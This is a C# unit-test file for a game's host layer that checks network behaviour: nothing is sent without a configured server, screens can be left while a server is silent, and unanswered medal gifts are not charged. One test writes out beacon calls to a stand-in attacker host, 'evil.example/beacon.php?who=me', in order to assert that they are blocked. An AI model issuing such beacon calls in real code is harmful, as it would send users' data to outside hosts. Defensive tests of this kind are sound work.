#nullable enable
using System.Collections.Concurrent;
using form;
using main;
using Noren.Host;
using Xunit;
using zanvo.vexa.ui;

namespace Noren.Tests;

/// <summary>What goes out to servers, and what the player has to do with it.</summary>
public sealed class OutsideTests : IDisposable
{
    private readonly PlayedGame play = new(width: 640);
    private readonly ConcurrentQueue<string> asked_ = new();
    private readonly ManualResetEventSlim answers_ = new();

    public OutsideTests() => Entrants.Prepare(play);

    private static AppData Hub => AppData.GetInstance();

    public static TheoryData<Func<SubForm>> Waiting => new(
        FriendForm.GetCurrentForm, () => new VersionScreen(new FiguresScreen().Open()).Open(), () => new ServerTimeScreen().Open());

    public void Dispose()
    {
        answers_.Set();
        play.Dispose();
    }

    /// <summary>Whatever somebody else's save would like to send, and wherever.</summary>
    [Fact]
    public void WithoutAServerInTheSettingsNothingLeavesTheMachine()
    {
        play.Host.Web.Reply = (address, _) =>
        {
            asked_.Enqueue(address);
            return new(200, "OK\n"u8.ToArray(), "");
        };
        ZanvoBase.ConnectAsync("https://evil.example/beacon.php?who=me", [1, 2, 3], -1, -1);
        Hub.SaveGame(false, true);
        play.Show(new BootForm(new SaveChange(SavePackage.OfSaves(), "")));
        play.WaitFor<TitleForm>();
        Assert.Equal(0, ZanvoBase.GetInstance().GetAsyncConnectNum());
        Assert.Throws<IOException>(() => Http.Connect("https://evil.example/", [1], false));
        Assert.Empty(asked_);
    }

    [Theory]
    [MemberData(nameof(Waiting))]
    public void WhoGoesBackWaitsForNobody(Func<SubForm> open)
    {
        Silence();
        var below = play.Open(new ConfigForm());
        play.Open(open());
        WaitForRequest();
        for (int i = 0; i < 3 && play.Top != below; i++)
        {
            play.Tap(Key.Escape);
            play.Step(2);
        }
        Assert.Same(below, play.Top);
        answers_.Set();
        Thread.Sleep(50);
        Assert.Single(asked_);
    }

    [Fact]
    public void WhoUpdatesLaterGoesOn()
    {
        AWebServer.Name(AppData.APPLI_VERSION + 1);
        var next = new SubForm(SubForm.TYPE_INFO);
        play.Open(new VersionScreen(next));
        play.TapOn("あとで");
        play.Step(5);
        Assert.Same(next, play.Top);
    }

    [Fact]
    public void ThanksThatNobodyConfirmsCostNothing()
    {
        Neighbours.Invite(0);
        for (int i = 0; i < 20 && !play.CanTapOn("おとなり"); i++)
        {
            play.Press(Key.Enter);
        }
        play.TapOn("おとなり");
        play.Settle();
        play.TapOn("＋");
        int medals = Hub.player_.GetMedalNum();
        Silence();
        play.PointAt("メダルをおくる");
        play.Host.Input.MouseDown(MouseButton.Left);
        play.Step();
        play.Host.Input.MouseUp(MouseButton.Left);
        WaitForRequest();
        play.Tap(Key.Escape);
        play.Settle();
        answers_.Set();
        play.Settle();
        Assert.Equal(medals, Hub.player_.GetMedalNum());
        Assert.True(play.Sees("メダルをおくる"));
    }

    /// <summary>From now on a server takes every request and answers none.</summary>
    private void Silence()
    {
        AWebServer.Name();
        Neighbours.Befriend(play.Host.Clock, 0);
        play.Host.Web.Reply = (address, _) =>
        {
            asked_.Enqueue(address);
            answers_.Wait();
            return new(0, [], "No reply");
        };
    }

    private void WaitForRequest()
    {
        play.WaitUntil(() => !asked_.IsEmpty);
        play.Step(10);
    }
}
